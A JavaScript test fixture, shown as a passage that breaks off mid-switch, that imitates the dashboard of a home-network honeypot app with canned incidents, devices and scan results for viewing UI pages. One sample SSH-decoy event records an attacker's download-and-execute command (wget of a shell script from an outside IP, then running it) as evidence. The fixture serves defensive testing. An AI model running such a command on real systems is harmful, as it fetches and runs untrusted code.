// A stand-in for the dashboard for looking at pages: it serves the built UI with the dashboard's
// security headers and answers the API with canned, slightly stateful replies. Start it with
// `node test/fake-dashboard.mjs [dist] [port]`; it prints the launch URL. The UI's real end-to-end
// tests run against the real dashboard and service; this one exists to see every page with data.
import { createServer, request as httpRequest } from 'node:http';
import { readFileSync, existsSync, statSync } from 'node:fs';
import { extname, join, resolve } from 'node:path';
import { fileURLToPath } from 'node:url';
import { parse } from 'yaml';

export const CSP =
  "default-src 'self'; style-src 'self' 'unsafe-inline'; img-src 'self' data:; connect-src 'self'; font-src 'self'; frame-ancestors 'none'; object-src 'none'; base-uri 'none'; form-action 'self'";

const TYPES = { '.html': 'text/html; charset=utf-8', '.js': 'text/javascript', '.css': 'text/css', '.svg': 'image/svg+xml', '.png': 'image/png' };
const HOUR = 3600_000;
// An unset time, as the service writes it.
const ZERO_TIME = '0001-01-01T00:00:00.000000000Z';

function iso(ms) {
  return new Date(ms).toISOString();
}

function hex(n) {
  let s = '';
  for (let i = 0; i < n; i++) s += Math.floor(Math.random() * 16).toString(16);
  return s;
}

function catalog(root) {
  const doc = parse(readFileSync(resolve(root, 'internal/core/config/data/modules.yaml'), 'utf8'));
  return doc.map((m) => {
    const { traits, ...rest } = m;
    return { limits: {}, files: undefined, depth: '', ...rest, status: 'running', detail: '', persona: m.persona ?? {} };
  });
}

const config0 = { bindAddress: '192.168.1.23' };
const SOCKET = '/home/owner/.config/Vellastone/binding.sock';

// What an unprivileged service without the port helper reports for a decoy's ports below 1024.
function refusedDetail(m, address) {
  return m.endpoints
    .filter((e) => e.port < 1024)
    .map((e) => `Port ${e.port}: listen ${e.transport} ${address}:${e.port}: bind: permission denied; port helper: dial unix ${SOCKET}: connect: no such file or directory`)
    .join('; ');
}

export function makeState(root, options = {}) {
  const now = Date.now();
  const modules = catalog(root);
  for (const m of modules) {
    if (['telnet', 'docker-api', 'hadoop-yarn', 'spark'].includes(m.id)) Object.assign(m, { enabled: false, excluded: true, status: 'disabled' });
  }
  const smb = modules.find((m) => m.id === 'smb');
  if (smb) Object.assign(smb, { status: 'needs-attention', detail: refusedDetail(smb, config0.bindAddress) });
  const config = {
    alertThreshold: 'medium', schemaVersion: 1, revision: 7, onboarded: options.onboarded ?? true, bindInterface: 'wlan0',
    remoteManagement: { enabled: false, allowedSources: [] }, bindAddress: '192.168.1.23', allowedNetworks: ['192.168.1.0/24'],
    networkFingerprint: 'v2:5f0c8a1d2e3b4c5d6e7f8091a2b3c4d5', monitoringPaused: false, updateMode: 'manual', repository: '', retentionDays: 30,
    rawEvidence: false, moduleBudgetMB: 256, evidenceBudgetMB: 1024, modules,
    notifications: [
      { id: 'local-desktop', kind: 'desktop', name: 'This computer', enabled: true },
      { id: 'a1b2c3d4e5f6a1b2c3d4e5f6', kind: 'webhook', name: 'Home automation', enabled: true, url: '********' },
    ],
  };
  const rec = (title, steps) => ({ level: 'high', title, steps, context: 'Nothing on a home network has a reason to sign in to a decoy.' });
  const incidents = [
    { id: 'b7e1c2d3a4f5061728394a5b', sourceIp: '192.168.1.57', sourceMac: '3c:22:fb:10:aa:01', deviceName: 'living-room-tv', moduleId: 'ssh', summary: 'Signed in to the SSH decoy and ran commands', severity: 'high', status: 'new', firstSeen: iso(now - 2.2 * HOUR), lastSeen: iso(now - 6 * 60_000), count: 14, notes: '', mutedUntil: '0001-01-01T00:00:00Z', synthetic: false, targets: [{ moduleId: 'ssh', port: 22 }], recommendation: rec('Check the device at 192.168.1.57', ['Find which device uses 192.168.1.57 in Explore.', 'Change the passwords of accounts used on it.', 'Disconnect it from the network if you do not recognise it.']) },
    { id: 'c8f2d3e4b5a6172839405b6c', sourceIp: '192.168.1.88', sourceMac: '', deviceName: '192.168.1.88', moduleId: 'redis', summary: 'Ran CONFIG SET on the Redis decoy', severity: 'high', status: 'acknowledged', firstSeen: iso(now - 20 * HOUR), lastSeen: iso(now - 19 * HOUR), count: 3, notes: 'Probably the new NAS. Checking.', mutedUntil: '0001-01-01T00:00:00Z', synthetic: false, targets: [{ moduleId: 'redis', port: 6379 }], recommendation: rec('A device tried to change a database server', ['Look for unknown software on 192.168.1.88.']) },
    { id: 'd9a3e4f5c6b7283940516c7d', sourceIp: '192.168.1.40', sourceMac: 'f0:18:98:aa:bb:cc', deviceName: 'macbook', moduleId: 'router', summary: 'Tried default passwords on the router sign-in page', severity: 'medium', status: 'new', firstSeen: iso(now - 5 * HOUR), lastSeen: iso(now - 4.5 * HOUR), count: 6, notes: '', mutedUntil: '0001-01-01T00:00:00Z', synthetic: false, targets: [{ moduleId: 'router', port: 80 }, { moduleId: 'router', port: 443 }], recommendation: rec('Sign-in attempts from a laptop', ['Check the laptop for unwanted software.']) },
    { id: 'e0b4f5a6d7c8394a51627d8e', sourceIp: '192.168.1.23', sourceMac: '', deviceName: 'Vellastone sample', moduleId: 'camera', summary: 'Sample: requested the camera stream without signing in', severity: 'medium', status: 'resolved', firstSeen: iso(now - 30 * HOUR), lastSeen: iso(now - 30 * HOUR), count: 1, notes: '', mutedUntil: '0001-01-01T00:00:00Z', synthetic: true, recommendation: rec('This is a sample', ['Nothing to do.']) },
    { id: 'f1c5a6b7e8d94a5b62738e9f', sourceIp: '192.168.1.12', sourceMac: 'b8:27:eb:01:02:03', deviceName: 'raspberrypi', moduleId: 'discovery', origin: 'discovery', summary: 'TCP 8080 discovered · http', severity: 'info', status: 'new', firstSeen: iso(now - 3 * HOUR), lastSeen: iso(now - 3 * HOUR), count: 1, notes: '', mutedUntil: '0001-01-01T00:00:00Z', synthetic: false, exposedServices: [{ port: 8080, service: 'http', confirmed: true, new: true, reopened: false, observations: 1, firstSeen: iso(now - 3 * HOUR), lastSeen: iso(now - 3 * HOUR), risk: { port: 8080, version: 1, id: 'web-admin', level: 'medium', title: 'Web admin page', reason: 'An admin page is reachable on the home network.', action: 'Protect it with a password.', basis: 'catalog', service: 'http' } }], recommendation: { level: 'info', title: 'A new open port', steps: ['Check that you expect this service.'], context: '' } },
  ];
  const events = {
    b7e1c2d3a4f5061728394a5b: [
      { id: 'e1', at: iso(now - 2.2 * HOUR), sessionId: 's1', incidentId: 'b7e1c2d3a4f5061728394a5b', sourceIp: '192.168.1.57', destination: '192.168.1.23:22', moduleId: 'ssh', kind: 'connection', summary: 'Opened an SSH connection', evidence: 'client SSH-2.0-libssh_0.10.6', severity: 'low', detection: 'connection-opened', policyVersion: 1, synthetic: false, recommendation: { level: '', title: '', steps: [], context: '' } },
      { id: 'e2', at: iso(now - 2.1 * HOUR), sessionId: 's1', incidentId: 'b7e1c2d3a4f5061728394a5b', sourceIp: '192.168.1.57', destination: '192.168.1.23:22', moduleId: 'ssh', kind: 'authentication', summary: 'Signed in as root', evidence: 'username=root password=[redacted]', severity: 'medium', detection: 'authentication-success', policyVersion: 1, synthetic: false, secrets: [{ kind: 'password', id: 'hmac256:' + 'a7'.repeat(32) }], recommendation: { level: '', title: '', steps: [], context: '' } },
      { id: 'e3', at: iso(now - 6 * 60_000), sessionId: 's1', incidentId: 'b7e1c2d3a4f5061728394a5b', sourceIp: '192.168.1.57', destination: '192.168.1.23:22', moduleId: 'ssh', kind: 'command', summary: 'Tried to download and run a file', evidence: 'cd /tmp; wget http://203.0.113.9/x.sh; sh x.sh', severity: 'high', detection: 'download-execute', policyVersion: 1, synthetic: false, recommendation: { level: '', title: '', steps: [], context: '' } },
    ],
  };
  const devices = [
    { id: 'inv1', networkId: 'v2:x', ip: '192.168.1.1', mac: '00:11:32:aa:bb:01', name: 'router.lan', vendor: 'Synology', firstSeen: iso(now - 10 * 24 * HOUR), lastSeen: iso(now - 60_000), lastObserved: iso(now - 60_000), sources: ['scan'], addresses: [{ ip: '192.168.1.1', firstSeen: iso(now - 10 * 24 * HOUR), lastSeen: iso(now) }], recentChanges: 0, serviceCount: 3, openPortCount: 3, services: [{ ip: '192.168.1.1', port: 53, state: 'open', service: 'dns' }, { ip: '192.168.1.1', port: 80, state: 'open', service: 'http' }, { ip: '192.168.1.1', port: 443, state: 'open', service: 'https' }], risk: { port: 80, level: 'low', title: 'Web admin page', reason: 'Router admin page', action: '', basis: '', service: 'http', version: 1, id: 'x' } },
    { id: 'inv2', networkId: 'v2:x', ip: '192.168.1.57', mac: '3c:22:fb:10:aa:01', name: 'living-room-tv', vendor: 'Apple', firstSeen: iso(now - 3 * 24 * HOUR), lastSeen: iso(now - 6 * 60_000), lastObserved: iso(now - 6 * 60_000), sources: ['honeypot', 'scan'], addresses: [{ ip: '192.168.1.57', firstSeen: iso(now - 3 * 24 * HOUR), lastSeen: iso(now) }], recentChanges: 2, serviceCount: 1, openPortCount: 1, services: [{ ip: '192.168.1.57', port: 7000, state: 'open', service: 'airplay' }], alerts: { decoy: 1, discovery: 0, unresolved: 1, severity: 'high' } },
    { id: 'inv3', networkId: 'v2:x', ip: '192.168.1.12', mac: 'b8:27:eb:01:02:03', name: 'raspberrypi', vendor: 'Raspberry Pi Foundation', firstSeen: iso(now - 30 * HOUR), lastSeen: iso(now - 3 * HOUR), lastObserved: iso(now - 3 * HOUR), sources: ['scan'], addresses: [], recentChanges: 1, serviceCount: 2, openPortCount: 2, services: [{ ip: '192.168.1.12', port: 22, state: 'open', service: 'ssh' }, { ip: '192.168.1.12', port: 8080, state: 'open', service: 'http' }], risk: { port: 8080, level: 'medium', title: 'Web admin page', reason: 'An admin page is reachable.', action: 'Protect it.', basis: '', service: 'http', version: 1, id: 'y' } },
    { id: 'inv4', networkId: 'v2:x', ip: '192.168.1.23', mac: '7a:11:22:33:44:55', macAssignment: 'local', firstSeen: iso(now - 40 * HOUR), lastSeen: iso(now), lastObserved: iso(now), sources: ['scan'], addresses: [], recentChanges: 0, serviceCount: 4, openPortCount: 4, services: [{ ip: '192.168.1.23', port: 22, state: 'open', service: 'ssh', localDecoy: true }, { ip: '192.168.1.23', port: 80, state: 'open', service: 'http', localDecoy: true }] },
  ];
  // The members every inventory device and service carries, set or not.
  for (const d of devices) {
    Object.assign(d, { lastChecked: d.lastSeen, lastInspection: d.firstSeen });
    for (const a of d.addresses) a.lastResponse = a.lastSeen;
    d.services = d.services.map((x) => ({ at: ZERO_TIME, ...x, firstSeen: d.firstSeen, lastSeen: d.lastSeen, lastChecked: d.lastSeen, bannerAt: ZERO_TIME }));
  }
  const jobs = [
    { id: 'a0b1c2d3e4f5a6b7c8d9e0f1', origin: 'first-run', request: { scope: 'network', target: '192.168.1.0/24', mode: 'ports', portSet: 'common', ports: '', banners: true, timeoutMs: 800 }, state: 'completed', phase: 'Complete', started: iso(now - 30 * HOUR), finished: iso(now - 29.9 * HOUR), source: '192.168.1.23', interface: 'wlan0', total: 18750, completed: 18750, targets: 250, skippedHosts: 4, reachable: 9, openPorts: 21, excluded: 0, errors: 0 },
  ];
  const st = {
    options,
    session: { app: 'Vellastone', version: '0.1.45', build: 47, authenticated: false, needsSetup: false, local: options.remote ? false : true, csrf: '', preview: false },
    launch: 'ab'.repeat(32),
    csrf: 'cd'.repeat(32),
    runtime: { running: true, stoppedByUser: false, busy: false, state: 'ready' },
    runtimeActions: [],
    eventStorage: { error: '', held: 0, lost: 0, logHeld: false },
    appUpdate: { version: '0.1.45', build: 47, platform: 'linux-amd64', phase: 'current', checkedAt: new Date(now - HOUR).toISOString(), downloaded: 0, total: 0, repository: 'https://downloads.example', supported: true },
    config,
    incidents,
    events,
    devices,
    jobs,
    networks: [
      { name: 'lo', address: '127.0.0.1', cidr: '127.0.0.0/8', fingerprint: 'v2:00000000000000000000000000000000', verified: true },
      { name: 'wlan0', address: '192.168.1.23', cidr: '192.168.1.0/24', fingerprint: 'v2:5f0c8a1d2e3b4c5d6e7f8091a2b3c4d5', gateway: '192.168.1.1', gatewayMac: '00:11:32:aa:bb:01', verified: true },
      { name: 'docker0', address: '172.17.0.1', cidr: '172.17.0.0/16', fingerprint: '', verified: false },
    ],
    deliveries: [{ id: 'd1', at: iso(now - 6 * 60_000), incidentId: 'b7e1c2d3a4f5061728394a5b', channel: 'a1b2c3d4e5f6a1b2c3d4e5f6', state: 'delivered', attempts: 1, error: '', next: iso(now) }, { id: 'd2', at: iso(now - 4.5 * HOUR), incidentId: 'd9a3e4f5c6b7283940516c7d', channel: 'local-desktop', state: 'failed', attempts: 8, error: 'desktop notifications stopped', next: iso(now) }],
    scanHosts: devices.map((d) => scanHost(d, now)),
    onboarding: { state: options.onboarding ?? 'completed', viewed: true, scanId: jobs[0].id, target: '192.168.1.0/24', subnet: '192.168.1.0/24', allowed: true, reason: 'Approved network', backgroundDiscovery: true, commonPorts: 75 },
    streams: new Set(),
  };
  withFirstJob(st, st.jobs[0], st.scanHosts);
  st.updates = moduleUpdates(now);
  st.desktop = { platform: 'linux', state: 'ready', detail: 'Alerts appear in your desktop session, including while Vellastone is closed', clickSupported: true, canAuthorize: false };
  return st;
}

// The module updater's state after a good check of the repository.
function moduleUpdates(now) {
  return { catalog: { schemaVersion: 1, modules: [{ id: 'redis', name: 'Redis cache', version: '1.0.6', target: 'redis-1.0.6.zip', description: 'Adds the CLIENT LIST reply.', revoked: false }, { id: 'ftp', name: 'FTP file server', version: '1.0.4', target: 'x', description: 'Withdrawn release.', revoked: true }] }, lastCheck: iso(now - 2 * HOUR), error: '', unreachable: false, stalled: false, unverified: false, configured: true, repository: 'https://modules.example/modules/stable', history: [{ id: 'h1', at: iso(now - 2 * HOUR), moduleId: '', version: '', status: 'checked', message: 'Verified catalog: 2 modules' }] };
}

// A failed check of the default repository a minute ago, with its history record.
function repositoryFailed(st, failure) {
  Object.assign(st.updates, { unreachable: false, stalled: false, unverified: false, ...failure, repository: 'https://downloads.vellastone.app/modules/stable', lastCheck: iso(Date.now() - 60_000) });
  st.updates.history.unshift({ id: 'h2', at: st.updates.lastCheck, moduleId: '', version: '', status: 'failed', message: st.updates.error });
}

// A scanned host of a job, as the scan detail lists it.
function scanHost(d, now) {
  const ports = (d.services ?? []).map((x) => ({ at: ZERO_TIME, ip: d.ip, port: x.port, state: 'open', method: 'TCP connected', service: x.service, confirmed: true }));
  return { seenAt: iso(now - HOUR), checkedAt: iso(now - HOUR), identityAt: iso(now - HOUR), ip: d.ip, mac: d.mac, ...(d.name ? { name: d.name } : {}), reachable: true, method: 'tcp', latencyMs: 3, checked: 75, closed: 75 - ports.length, noResponse: 0, errors: 0, excluded: 0, ports };
}

// The onboarding status with the first-run job's detail, as the service sends it.
function withFirstJob(st, job, hosts) {
  Object.assign(st.onboarding, { scanId: job.id, job: { job, hosts } });
}

// The situations the page tests show, shared with the end-to-end walk's check of this stand-in
// against the real service.
export const scenarios = {
  // An install without port access: every enabled decoy with a port below 1024 refused.
  unprivileged(st) {
    for (const m of st.config.modules) {
      if (!m.enabled || !m.endpoints.some((e) => e.port < 1024)) continue;
      const allLow = m.endpoints.every((e) => e.port < 1024);
      Object.assign(m, { status: allLow ? 'needs-attention' : 'limited', detail: refusedDetail(m, st.config.bindAddress) });
    }
  },
  // Setup under way: every enabled decoy waits for its end, as the service reports it.
  settingUp(st) {
    st.config.onboarded = false;
    for (const m of st.config.modules) if (m.enabled) Object.assign(m, { status: 'paused', detail: 'Complete setup to start monitoring' });
  },
  firstScanRunning(st) {
    st.onboarding.state = 'running';
    withFirstJob(st, { ...st.jobs[0], state: 'running', phase: 'Scanning', completed: 1800, finished: undefined, reachable: 2, openPorts: 3 }, st.scanHosts.slice(0, 2));
  },
  firstScanDone(st) {
    st.onboarding.state = 'completed';
    st.onboarding.viewed = false;
    withFirstJob(st, st.jobs[0], st.scanHosts);
  },
  // A long incident: it counts more events than the 500 the service sends.
  longIncident(st) {
    const now = Date.now();
    const id = 'a9b8c7d6e5f4a3b2c1d0e9f8';
    const first = now - 3 * HOUR;
    const events = Array.from({ length: 500 }, (_, k) => ({ id: `long${k}`, at: iso(first + k * 17_000), sessionId: `s${Math.floor(k / 10)}`, incidentId: id, sourceIp: '192.168.1.66', destination: '192.168.1.23:6379', moduleId: 'redis', kind: 'command', summary: k % 10 ? 'Sent a command to the Redis decoy' : 'Opened a Redis session', evidence: `KEYS *${k}`, severity: 'medium', detection: 'redis-command', policyVersion: 1, synthetic: false, recommendation: { level: '', title: '', steps: [], context: '' } }));
    st.incidents.unshift({ id, sourceIp: '192.168.1.66', sourceMac: '', deviceName: '192.168.1.66', moduleId: 'redis', summary: 'Sent thousands of commands to the Redis decoy', severity: 'medium', status: 'new', firstSeen: iso(first), lastSeen: iso(now - 60_000), count: 4249, notes: '', mutedUntil: '0001-01-01T00:00:00Z', synthetic: false, targets: [{ moduleId: 'redis', port: 6379 }], recommendation: { level: 'medium', title: 'A device keeps sending commands to a database server', steps: ['Find which device uses 192.168.1.66 in Explore.', 'Look for unknown software on it.'], context: 'Nothing on a home network has a reason to use a decoy.' } });
    st.events[id] = events;
  },
  // The module repository's host cannot be found: no DNS on this computer.
  repositoryUnreachable(st) {
    repositoryFailed(st, { error: '2.root.json: Couldn\'t resolve host name', unreachable: true });
  },
  // The module repository sent the head of an answer and then nothing until the deadline.
  repositoryStalled(st) {
    repositoryFailed(st, { error: 'timestamp.json: Timeout was reached', stalled: true });
  },
  // The module repository took the connection and never answered its TLS greeting.
  repositoryStalledAtGreeting(st) {
    repositoryFailed(st, { error: '2.root.json: Timeout was reached', stalled: true });
  },
  // The module repository's certificate fails verification: something answers in its place.
  repositoryUnverified(st) {
    repositoryFailed(st, { error: '2.root.json: SSL peer certificate or SSH remote key was not OK', unverified: true });
  },
  // A computer without a desktop session bus: the desktop channel is on, but cannot show alerts.
  desktopUnavailable(st) {
    st.desktop = { platform: 'linux', state: 'unavailable', detail: 'Desktop notifications need a signed-in desktop session on this computer; Vellastone is running without one.', clickSupported: false, canAuthorize: false };
  },
  // This computer's loopback interface with both of its addresses.
  bothLoopbacks(st) {
    if (!st.networks.some((n) => n.address === '::1')) st.networks.splice(1, 0, { name: 'lo', address: '::1', cidr: '::1/128', fingerprint: 'v2:11111111111111111111111111111111', verified: true });
  },
};

function status(st) {
  const open = st.incidents.filter((i) => i.status === 'new' && i.severity !== 'info').length;
  return {
    version: '0.1.45', build: 47, apiVersion: 1, profileIdentity: '', instanceId: 'i1', started: iso(Date.now() - 26 * HOUR), dropped: 0,
    eventStorage: st.eventStorage,
    workerCoverage: { error: false, limited: false, activeWorkers: 1, workerLimit: 8, rejected: 0, resourceStops: 0, lastRejection: 0 },
    stats: { incidents: st.incidents.length, open, events: 1284, devices: st.devices.length, storageBytes: 18_400_000 },
    config: st.config,
    networks: st.networks,
    networkGuard: st.config.monitoringPaused
      ? { state: 'paused', title: 'Monitoring paused', detail: 'You paused monitoring. Decoys are closed until you resume.', allowed: false }
      : { state: 'approved', title: 'Approved network', detail: 'Decoys listen only on the selected network.', allowed: true, current: { name: 'wlan0', address: '192.168.1.23', cidr: '192.168.1.0/24', fingerprint: 'v2:5f0c8a1d2e3b4c5d6e7f8091a2b3c4d5', verified: true } },
    accountExists: false, accountName: '', accountRevision: '',
    alertPolicy: { version: 1, rules: [] },
  };
}

// The helper's bindings of the enabled decoys' ports below 1024, as the dashboard lists them:
// "ip:port" or "udp ip:port", sorted as text.
function standardBindings(cfg) {
  const out = new Set();
  for (const m of cfg.modules) {
    if (!m.enabled || m.excluded) continue;
    for (const e of m.endpoints) if (e.port >= 1 && e.port <= 1023) out.add(`${e.transport === 'udp' ? 'udp ' : ''}${cfg.bindAddress}:${e.port}`);
  }
  return [...out].sort();
}

export function broadcast(st, type) {
  for (const res of st.streams) res.write(`data: {"type":"${type}"}\n\n`);
}

export function startFake(distDir, root, port = 0, options = {}) {
  const st = makeState(root, options);
  const server = createServer((req, res) => {
    const url = new URL(req.url, 'http://localhost');
    const path = url.pathname;
    res.setHeader('X-Vellastone-Instance', 'ef'.repeat(32));
    res.setHeader('Content-Security-Policy', CSP);
    res.setHeader('X-Content-Type-Options', 'nosniff');
    res.setHeader('X-Frame-Options', 'DENY');
    res.setHeader('Referrer-Policy', 'no-referrer');
    if (!path.startsWith('/api/')) {
      let file = join(distDir, path.replace(/^\/+/, ''));
      if (!existsSync(file) || statSync(file).isDirectory()) file = join(distDir, 'index.html');
      res.writeHead(200, { 'Content-Type': TYPES[extname(file)] ?? 'application/octet-stream' });
      res.end(readFileSync(file));
      return;
    }
    if (options.serviceSocket && path.startsWith('/api/v1/') && st.session.authenticated) return relay(options.serviceSocket, req, res);
    let body = '';
    req.on('data', (c) => (body += c));
    req.on('end', () => route(st, req, res, url, body ? JSON.parse(body) : undefined));
  });
  return new Promise((done) => server.listen(port, '127.0.0.1', () => done({ server, state: st, port: server.address().port })));
}

// With a real service's socket, its API is relayed as the dashboard does, so that the pages can be
// looked at with the service's own replies while the dashboard's routes stay canned.
function relay(socketPath, req, res) {
  const out = httpRequest({ socketPath, path: req.url, method: req.method, headers: { ...req.headers, host: 'service' } }, (up) => {
    res.writeHead(up.statusCode ?? 502, up.headers);
    up.pipe(res);
  });
  out.on('error', () => reply(res, 503, { error: 'The monitoring service is not responding. Check the connection or use Repair connection.' }));
  req.pipe(out);
}

function reply(res, code, value) {
  res.writeHead(code, { 'Content-Type': 'application/json', 'Cache-Control': 'no-store' });
  res.end(JSON.stringify(value));
}

function route(st, req, res, url, body) {
  const m = req.method;
  const p = url.pathname;
  const key = `${m} ${p}`;
  const ok = (v = { ok: true }) => reply(res, 200, v);
  if (p === '/api/session') {
    if (!st.session.authenticated && req.headers['x-vellastone-launch'] === st.launch) Object.assign(st.session, { authenticated: true, csrf: st.csrf });
    if (!st.session.authenticated && !st.options.remote) return reply(res, 403, { error: 'Open the Vellastone app to connect', launchPage: 'file:///home/owner/.config/Vellastone/dashboard-launch.html' });
    return ok(st.session);
  }
  if (key === 'POST /api/login') {
    Object.assign(st.session, { authenticated: true, csrf: st.csrf });
    return ok({ csrf: st.csrf });
  }
  if (!st.session.authenticated) return reply(res, 401, { error: 'Sign in to continue' });
  if (m !== 'GET' && req.headers['x-csrf-token'] !== st.csrf) return reply(res, 403, { error: 'Session verification failed; reload the dashboard' });
  const missing = (text) => reply(res, 503, { error: text });
  // A reply a test puts in place, to see how the pages take a malformed one.
  if (st.faults?.[key]) return ok(st.faults[key]);
  switch (key) {
    case 'GET /api/runtime':
      return ok(st.runtime);
    case 'GET /api/v1/status':
      return ok(status(st));
    case 'GET /api/v1/incidents': {
      const q = url.searchParams.get('q');
      // As the service: "current" is the configured threshold, and the list keeps only incidents at
      // or above it.
      const t = url.searchParams.get('threshold') ?? '';
      const rank = { info: 0, low: 1, medium: 2, high: 3 };
      const floor = t === '' ? -1 : rank[t === 'current' ? st.config.alertThreshold : t] ?? 2;
      const listed = st.incidents.filter((i) => (rank[i.severity] ?? -1) >= floor && (rank[i.severity] ?? -1) >= 0);
      return ok(q ? listed.filter((i) => (st.events[i.id] ?? []).some((e) => (e.secrets ?? []).some((s) => s.id === q))) : listed);
    }
    case 'GET /api/v1/devices':
      return ok([]);
    case 'GET /api/v1/updates':
      return ok(st.updates);
    case 'PUT /api/v1/config':
      st.config = { ...body, revision: st.config.revision + 1 };
      for (const ch of st.config.notifications) for (const f of ['url', 'token', 'userKey', 'password']) if (ch[f]) ch[f] = '********';
      broadcast(st, 'config');
      return ok(st.config);
    case 'GET /api/v1/config/yaml':
      return ok({ yaml: 'schemaVersion: 1\nrevision: ' + st.config.revision + '\nonboarded: true\nalertThreshold: medium\nbindAddress: 192.168.1.23\n' });
    case 'GET /api/v1/deliveries':
      return ok(st.deliveries);
    case 'GET /api/v1/notifications/desktop':
      return ok(st.desktop);
    case 'POST /api/v1/test-incident': {
      const id = hex(24);
      st.incidents.unshift({ ...st.incidents[3], id, status: 'new', lastSeen: new Date().toISOString() });
      broadcast(st, 'event');
      return reply(res, 202, { ok: true });
    }
    case 'POST /api/v1/incidents/batch': {
      for (const id of body.ids) {
        const i = st.incidents.findIndex((x) => x.id === id);
        if (i < 0) continue;
        if (body.action === 'delete') st.incidents.splice(i, 1);
        else st.incidents[i].status = body.action === 'resolve' ? 'resolved' : 'acknowledged';
      }
      broadcast(st, 'event');
      return ok({ action: body.action, count: body.ids.length, ids: body.ids });
    }
    case 'GET /api/v1/events':
      res.writeHead(200, { 'Content-Type': 'text/event-stream', 'Cache-Control': 'no-cache' });
      res.write(': connected\n\n');
      st.streams.add(res);
      res.on('close', () => st.streams.delete(res));
      return;
    case 'GET /api/v1/onboarding':
      return st.options.noOnboarding ? missing('Guided setup is not available in this version of the service') : ok(st.onboarding);
    case 'POST /api/v1/onboarding/complete':
      st.config = { ...body, onboarded: true };
      Object.assign(st.onboarding, { state: 'pending', viewed: false, scanId: '', job: undefined });
      return ok(st.config);
    case 'POST /api/v1/onboarding/discovery':
      if (body.action === 'scan') scenarios.firstScanRunning(st);
      else if (body.action === 'skip') st.onboarding.state = 'skipped';
      else if (body.action === 'dismiss') st.onboarding.viewed = true;
      return ok(st.onboarding);
    case 'GET /api/v1/explore':
      return ok({ jobs: st.jobs, knownTargets: [], allowed: true, reason: 'Approved network', source: '192.168.1.23', interface: 'wlan0', subnet: '192.168.1.0/24', recommendedTarget: '192.168.1.0/24', preferences: { enabled: true, intervalMinutes: 60, services: true, serviceHours: 24 }, schedule: { sweepCursor: 0, knownCursor: 0, localCursor: 0, nextPriority: ZERO_TIME, batchesCompleted: 0, networkId: 'v2:x', nextDiscovery: iso(Date.now() + HOUR), lastDiscovery: iso(Date.now() - HOUR), lastServices: ZERO_TIME, pendingServices: false }, networkId: 'v2:x', automaticAllowed: true, commonPorts: [21, 22], portPresets: [{ id: 'common', label: 'Home & IoT · 75', count: 75, description: 'Home services, cameras, media and smart devices.' }, { id: 'top250', label: 'Top 250', count: 250, description: 'Frequently open TCP ports from the Nmap-compatible list.' }, { id: 'custom', label: 'Custom', count: 0, description: 'Choose specific ports or ranges.' }], strategy: { mode: 'subnet', addresses: 254, batchSize: 64, sweepMinutes: 60, probesPerSecond: 40 }, limits: { hosts: 1024, probes: 524288, ports: 4096, probesPerSecond: 200 } });
    case 'GET /api/v1/explore/inventory': {
      const q = (url.searchParams.get('q') ?? '').toLowerCase();
      return ok({ devices: st.devices.filter((d) => !q || JSON.stringify(d).toLowerCase().includes(q)), exposureCount: 10, networkId: 'v2:x', deviceLimit: 4096, serviceLimit: 512 });
    }
    case 'GET /api/v1/explore/device':
      return ok({ deviceId: st.devices.find((d) => d.ip === url.searchParams.get('ip'))?.id ?? '', jobId: '', ip: url.searchParams.get('ip') ?? '', mac: '' });
    case 'GET /api/v1/explore/services':
      if (url.searchParams.get('port')) {
        const port = Number(url.searchParams.get('port'));
        return ok({ port, transport: 'tcp', total: 1, offset: 0, limit: 50, endpoints: st.devices.filter((d) => (d.services ?? []).some((s) => s.port === port)).map((d) => ({ device: d, service: d.services.find((s) => s.port === port) })) });
      }
      return ok({ riskCounts: {}, networkId: 'v2:x', endpoints: 10, devices: 4, identified: 9, localDecoys: 2, older: 0, groups: [22, 53, 80, 443, 7000, 8080].map((port) => ({ port, transport: 'tcp', service: { 22: 'ssh', 53: 'dns', 80: 'http', 443: 'https', 7000: 'airplay', 8080: 'http' }[port], devices: port === 22 || port === 80 ? 2 : 1, identified: 1, localDecoys: port === 22 || port === 80 ? 1 : 0, older: 0, lastSeen: new Date().toISOString(), identities: [], riskCounts: {}, ...(port === 8080 ? { risk: { level: 'medium', title: 'Web admin page', reason: 'x' } } : {}) })) });
    case 'GET /api/v1/sharing':
      return ok({ endpoint: 'https://cloud.example/v1/observations', pending: 0, queuedBytes: 0, recent: [] });
    case 'POST /api/v1/sharing/preview':
      return ok({ schemaVersion: 1, id: '000000000000000000000000', observation: { manufacturerPrefix: '00:11:22', destinationPort: 22, severity: 'moderate', timestamp: '2026-01-01T12:00:00Z', module: 'ssh', ...(body.profile !== 'minimal' ? { kind: 'authentication', detection: 'authentication-attempt', origin: 'decoy' } : {}) } });
    case 'GET /api/v1/external-scans':
      return ok({ preferences: { enabled: false, daily: true, authorized: false, ports: [21, 22, 23, 80, 443] }, target: '', status: 'disabled', message: 'External scans are off.', lastScan: 0, nextScan: 0, openPorts: 0, defaultPorts: [21, 22, 23, 80, 443], networkReady: true });
    case 'GET /api/dashboard':
      return ok({ mode: 'local', localUrl: 'http://localhost:' + st.port });
    case 'GET /api/certificate':
      return ok({ fingerprint: 'A1B2C3D4E5F60718293A4B5C6D7E8F90A1B2C3D4E5F60718293A4B5C6D7E8F90', expires: '2027-01-01T00:00:00Z', names: ['192.168.1.23'], platform: 'linux', canOpen: false });
    case 'GET /api/startup':
      return ok({ supported: true, enabled: true, detail: 'Starts after you sign in, without opening the dashboard. Monitoring pauses during sleep. Stopping monitoring stays in effect until you start it again.' });
    case 'GET /api/port-setup':
      return ok({ native: { available: false, state: '' }, commands: 'sudo install -d -m 0755 /usr/local/libexec/vellastone\nsudo install -m 0755 vellastone-bind-helper /usr/local/libexec/vellastone/\nsudo /usr/local/libexec/vellastone/vellastone-bind-helper --policy policy.json', ports: standardBindings(st.config), notice: 'Only the port-binding helper runs as administrator. Keep this Terminal window open while monitoring. Run these steps again after restarting the computer or changing the approved network, ports, or app version. The app and decoys stay unprivileged.' });
    case 'POST /api/v1/binding/retry':
      if (st.bindingReady) return ok({ ok: true });
      return reply(res, 409, { error: `port helper: dial unix ${SOCKET}: connect: no such file or directory` });
    case 'POST /api/port-setup/enable':
      return reply(res, 409, { error: 'Automatic administrator setup is available on macOS' });
    case 'GET /api/support/logs':
